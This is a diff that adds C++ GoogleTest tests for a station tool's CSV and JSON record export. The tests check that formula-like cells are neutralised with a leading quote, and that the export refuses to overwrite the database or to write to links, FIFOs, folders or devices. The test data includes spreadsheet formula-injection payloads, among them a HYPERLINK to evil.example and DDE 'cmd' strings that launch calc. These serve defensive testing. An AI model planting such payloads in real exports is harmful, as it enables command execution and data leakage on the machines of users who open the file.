@@ -1,9 +1,15 @@
 // The records command: the working folder's rows as JSON Lines and as RFC 4180 CSV, filtered by
-// date; texts with commas, quotes and line breaks come through unchanged.
+// date; texts with commas, quotes and line breaks come through unchanged, a cell a spreadsheet
+// would run gets a leading ', and the CSV never replaces the record or goes into a FIFO.
 #include "Module/servicestore.h"
 #include "stationfixture.h"
 
 #include <QFile>
+#include <QFileInfo>
+
+#include <functional>
+#include <sys/stat.h>
+#include <unistd.h>
 
 namespace {
 
@@ -126,4 +132,159 @@ TEST_F(StationRecords, CsvJsonAndSinceCarryEveryField)
     const StationRun empty = run_station({"records", "--dir", tempPath() + "/records"});
     EXPECT_EQ(empty.exitCode, 0);
     EXPECT_EQ(empty.out, "no service records\n");
+}
+
+namespace {
+
+class StationCsv : public StationRecords
+{
+protected:
+    QString db() const { return tempPath() + "/records/service.db"; }
+    QByteArray db_bytes() const
+    {
+        QFile file(db());
+        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+    }
+};
+
+// A cell that begins like a formula, or with what a spreadsheet skips before one.
+const char *const kFormulaCells[] = {
+    "=HYPERLINK(\"http://evil.example/?x\",\"open\")",
+    "=cmd|'/C calc'!A0",
+    "+1+cmd|'/C calc'!A0",
+    "-2+3",
+    "@SUM(A1:A9)",
+    "\t=1+1",
+    "\r=1+1",
+};
+
+// Cells that stay as they are.
+const char *const kPlainCells[] = {"a=b", "1-2", "'quoted", " =1", "V1.0.0.1"};
+
+} // namespace
+
+TEST_F(StationCsv, FormulaCellsGetALeadingQuoteAndJsonStaysExact)
+{
+    QList<ServiceEntry> written;
+    int n = 0;
+    auto add = [&](const QString &text) {
+        // One day apart: the rows come back in the order of their start.
+        ServiceEntry e = entry(QStringLiteral("u%1").arg(n),
+                               QStringLiteral("2024-01-%1T08:00:00.000Z").arg(n + 10), text);
+        e.type = text; // a headset's text
+        e.station = text;
+        written << e;
+        ++n;
+    };
+    for (const char *cell : kFormulaCells)
+        add(QString::fromUtf8(cell));
+    for (const char *cell : kPlainCells)
+        add(QString::fromUtf8(cell));
+    QString error;
+    ASSERT_TRUE(ServiceStore::append_local(db(), written, false, &error)) << error.toStdString();
+
+    const StationRun csv = run_station({"records", "--csv", "out.csv", "--dir", tempPath()});
+    EXPECT_EQ(csv.exitCode, 0) << csv.err.toStdString();
+    QFile file(tempPath() + "/out.csv");
+    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+    const QList<QStringList> records = parse_csv(QString::fromUtf8(file.readAll()));
+    ASSERT_EQ(records.size(), 1 + written.size());
+    const int typeField = ServiceEntry::field_names().indexOf("type");
+    const int errorField = ServiceEntry::field_names().indexOf("error");
+    const int stationField = ServiceEntry::field_names().indexOf("station");
+    for (int r = 0; r < written.size(); ++r) {
+        const QString text = written[r].error;
+        SCOPED_TRACE(text.toStdString());
+        const QString expected = r < int(std::size(kFormulaCells)) ? "'" + text : text;
+        EXPECT_EQ(records[r + 1].value(typeField), expected);
+        EXPECT_EQ(records[r + 1].value(errorField), expected);
+        EXPECT_EQ(records[r + 1].value(stationField), expected);
+    }
+
+    const StationRun json = run_station({"records", "--json", "--dir", tempPath()});
+    const QList<QJsonObject> objects = json.events();
+    ASSERT_EQ(objects.size(), written.size());
+    for (int r = 0; r < written.size(); ++r)
+        EXPECT_EQ(objects[r].value("error").toString(), written[r].error);
+}
+
+TEST_F(StationCsv, DashWritesTheCsvToStandardOutput)
+{
+    const ServiceEntry e = entry("a", "2024-01-10T08:00:00.000Z", "=1+1, \"x\"\nline");
+    QString error;
+    ASSERT_TRUE(ServiceStore::append_local(db(), {e}, false, &error)) << error.toStdString();
+
+    const StationRun run = run_station({"records", "--csv", "-", "--dir", tempPath()});
+    EXPECT_EQ(run.exitCode, 0) << run.err.toStdString();
+    EXPECT_TRUE(run.err.isEmpty()) << run.err.toStdString();
+    EXPECT_FALSE(QFileInfo::exists(tempPath() + "/-"));
+    const QList<QStringList> records = parse_csv(run.out);
+    ASSERT_EQ(records.size(), 2) << run.out.toStdString();
+    EXPECT_EQ(records[0], ServiceEntry::field_names());
+    for (int f = 0; f < records[1].size(); ++f)
+        EXPECT_EQ(records[1][f],
+                  f == ServiceEntry::field_names().indexOf("error") ? "'" + e.text(f) : e.text(f))
+            << f;
+}
+
+namespace {
+
+// Where --csv must not write, made in the working folder; false when it could not be made.
+struct Refused
+{
+    const char *name;
+    QString csv; // the --csv argument
+    std::function<bool(const QString &folder)> make;
+};
+
+bool make_fifo(const QString &path)
+{
+    return ::mkfifo(QFile::encodeName(path).constData(), 0600) == 0;
+}
+
+const Refused kRefused[] = {
+    {"the_record", "records/service.db", [](const QString &) { return true; }},
+    {"the_record_through_its_folder", "records/../records/./service.db",
+     [](const QString &) { return true; }},
+    {"a_link_to_the_record", "link.csv",
+     [](const QString &d) { return QFile::link(d + "/records/service.db", d + "/link.csv"); }},
+    {"a_hard_link_to_the_record", "hard.csv",
+     [](const QString &d) {
+         return ::link(QFile::encodeName(d + "/records/service.db").constData(),
+                       QFile::encodeName(d + "/hard.csv").constData()) == 0;
+     }},
+    {"a_fifo", "pipe.csv", [](const QString &d) { return make_fifo(d + "/pipe.csv"); }},
+    {"a_link_to_a_fifo", "pipelink.csv",
+     [](const QString &d) {
+         return make_fifo(d + "/pipe2") && QFile::link(d + "/pipe2", d + "/pipelink.csv");
+     }},
+    {"a_folder", "records", [](const QString &) { return true; }},
+    {"a_device", "/dev/null", [](const QString &) { return true; }},
+};
+
+} // namespace
+
+TEST_F(StationCsv, RefusesTheRecordAndWhatIsNoFileWritingNothing)
+{
+    QString error;
+    ASSERT_TRUE(ServiceStore::append_local(
+        db(), {entry("a", "2024-01-10T08:00:00.000Z", QString())}, false, &error))
+        << error.toStdString();
+    const QByteArray before = db_bytes();
+    ASSERT_FALSE(before.isEmpty());
+    for (const Refused &r : kRefused) {
+        SCOPED_TRACE(r.name);
+        ASSERT_TRUE(r.make(tempPath()));
+        // A FIFO opened for writing would hold the station until someone reads it.
+        const StationRun run = run_station({"records", "--csv", r.csv, "--dir", tempPath()}, 30000);
+        EXPECT_TRUE(run.finished);
+        EXPECT_EQ(run.exitCode, 2);
+        EXPECT_TRUE(run.out.isEmpty()) << run.out.toStdString();
+        const QStringList lines = run.err.split('\n', Qt::SkipEmptyParts);
+        EXPECT_EQ(lines.size(), 1) << run.err.toStdString();
+        EXPECT_TRUE(run.err.startsWith("k2918-station: cannot write the CSV to "))
+            << run.err.toStdString();
+        EXPECT_EQ(db_bytes(), before);
+        EXPECT_EQ(rows().size(), 1);
+    }
 }
